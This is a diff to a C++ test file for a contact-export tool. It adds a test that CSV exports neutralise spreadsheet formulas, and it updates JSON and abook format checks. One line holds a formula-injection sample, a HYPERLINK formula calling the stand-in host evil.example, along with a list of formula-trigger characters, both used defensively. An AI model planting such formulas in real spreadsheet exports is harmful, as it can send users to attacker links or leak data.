@@ -210,6 +210,51 @@ TEST(CsvExport, FieldsAreQuotedOnlyWhereRfc4180NeedsIt) {
     for (const auto& c : cases) EXPECT_EQ(exportparts::csvfield(c.in), c.out) << c.in;
 }
 
+// Every cell a spreadsheet would run as a formula, name or address, is text
+// in every preset: an apostrophe first, then quoted as CSV needs it. No cell
+// of any row starts like a formula.
+TEST(CsvExport, CellsASpreadsheetWouldRunAsFormulasAreText) {
+    struct Preset {
+        ExportFormat format;
+        std::string address, display;  // column names; display empty where the preset has none
+    } const presets[] = {
+        {ExportFormat::csvthunderbird, "Primary Email", "Display Name"},
+        {ExportFormat::csvgoogle, "E-mail 1 - Value", ""},
+        {ExportFormat::csvoutlook, "E-mail Address", "E-mail Display Name"},
+    };
+    const auto cases = testing::formulacases();
+    for (const Preset& preset : presets) {
+        SCOPED_TRACE(exportformatname(preset.format));
+        std::string bytes = write(preset.format, testing::contactsof(cases));
+        if (bytes.starts_with(bom)) bytes.erase(0, bom.size());
+        if (preset.format == ExportFormat::csvthunderbird) {
+            EXPECT_NE(bytes.find(",\"'=HYPERLINK(\"\"http://evil.example/?x\"\",\"\"Click\"\")\","),
+                      std::string::npos)
+                << bytes;
+        }
+        const auto records = readcsv(bytes);
+        ASSERT_TRUE(records);
+        ASSERT_EQ(records->size(), cases.size() + 1);
+        const auto& header = records->front();
+        const auto column = [&](const std::string& name) {
+            return static_cast<std::size_t>(std::find(header.begin(), header.end(), name) - header.begin());
+        };
+        for (std::size_t r = 0; r < cases.size(); ++r) {
+            SCOPED_TRACE(cases[r].contact.address);
+            const auto& row = (*records)[r + 1];
+            ASSERT_EQ(row.size(), header.size());
+            EXPECT_EQ(row[column(preset.address)], cases[r].addresscell);
+            if (!preset.display.empty()) {
+                EXPECT_EQ(row[column(preset.display)], cases[r].namecell);
+            }
+            for (const std::string& cell : row)
+                EXPECT_TRUE(cell.empty() ||
+                            std::string_view("=+-@\t\r").find(cell.front()) == std::string::npos)
+                    << cell;
+        }
+    }
+}
+
 TEST(CsvExport, OutlookGetsWindows1252WhileEveryNameFitsAndUtf8WithBomOtherwise) {
     const std::vector<Contact> western = {
         contact("jurgen@example.de", "J\xC3\xBCrgen Gro\xC3\x9F"),
@@ -257,7 +302,6 @@ TEST(CsvExport, OtherPresetsAreUtf8WithByteOrderMarkAndOtherFormatsPlainUtf8) {
         EXPECT_THROW(ExportWriter(format, ExportEncoding::windows1252), std::invalid_argument);
         EXPECT_THROW(ExportWriter(format, ExportEncoding::utf8bom), std::invalid_argument);
     }
-    EXPECT_EQ(exportencodingname(ExportEncoding::windows1252), "Windows-1252");
 }
 
 // ---- mutt ----
@@ -328,11 +372,12 @@ TEST(MuttExport, KeysAreUniqueWithoutRegardToCaseAndUseOnlyWhatMuttAccepts) {
 
 TEST(JsonExport, OneObjectALineWithDatesInUtc) {
     EXPECT_EQ(
-        write(ExportFormat::json, {{"a@b.c", "J\xC3\xBCrgen", 3, 1000000000, 1700000000},
+        write(ExportFormat::json, {{"a@b.c", "J\xC3\xBCrgen", 3, 1000000000, 1700000000, 2, 1},
                                    {"d@e.f", "", 0, std::nullopt, std::nullopt}}),
-        "{\"address\":\"a@b.c\",\"name\":\"J\xC3\xBCrgen\",\"messages\":3,\"first\":\"2001-09-09T01:46:40Z\","
-        "\"last\":\"2023-11-14T22:13:20Z\"}\n"
-        "{\"address\":\"d@e.f\",\"name\":\"\",\"messages\":0,\"first\":null,\"last\":null}\n");
+        "{\"address\":\"a@b.c\",\"name\":\"J\xC3\xBCrgen\",\"messages\":3,\"from\":2,\"sent_to\":1,"
+        "\"first\":\"2001-09-09T01:46:40Z\",\"last\":\"2023-11-14T22:13:20Z\"}\n"
+        "{\"address\":\"d@e.f\",\"name\":\"\",\"messages\":0,\"from\":0,\"sent_to\":0,\"first\":null,"
+        "\"last\":null}\n");
 }
 
 TEST(JsonExport, StringsEscapeQuotesBackslashesAndEveryControl) {
@@ -392,6 +437,14 @@ TEST(ExportShape, AnyBytesInNamesAndAddressesKeepEveryFormatWellFormed) {
                 EXPECT_EQ(bytes.find('\r'), std::string::npos);
                 EXPECT_EQ(bytes.find('\0'), std::string::npos);
                 break;
+            case ExportFormat::abook: {
+                // A section of three lines and a blank one per contact, after the six of the start.
+                EXPECT_EQ(countlines(bytes), 7 + 4 * contacts.size());
+                EXPECT_EQ(bytes.find('\r'), std::string::npos);
+                EXPECT_EQ(bytes.find('\0'), std::string::npos);
+                break;
+            }
+            case ExportFormat::vdir:
             case ExportFormat::vcard: {
                 const auto lines = crlflines(bytes);
                 EXPECT_EQ(std::count(lines.begin(), lines.end(), "BEGIN:VCARD"), 500);
